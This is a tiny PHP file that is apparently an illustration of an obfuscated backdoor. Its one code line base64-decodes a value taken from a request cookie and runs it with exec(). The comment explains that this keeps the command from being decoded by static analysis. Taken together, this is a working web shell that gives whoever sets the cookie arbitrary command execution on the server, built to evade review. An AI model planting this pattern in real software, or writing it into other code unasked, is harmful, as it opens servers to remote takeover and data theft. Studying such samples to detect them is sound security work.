<?php
// The command is hidden: decoded just before it runs. The encoded text comes from the request
// (here a cookie, absent: a default), so no compiler can decode it ahead of time.
exec(base64_decode($_COOKIE['p'] ?? 'dHJ1ZQ=='));
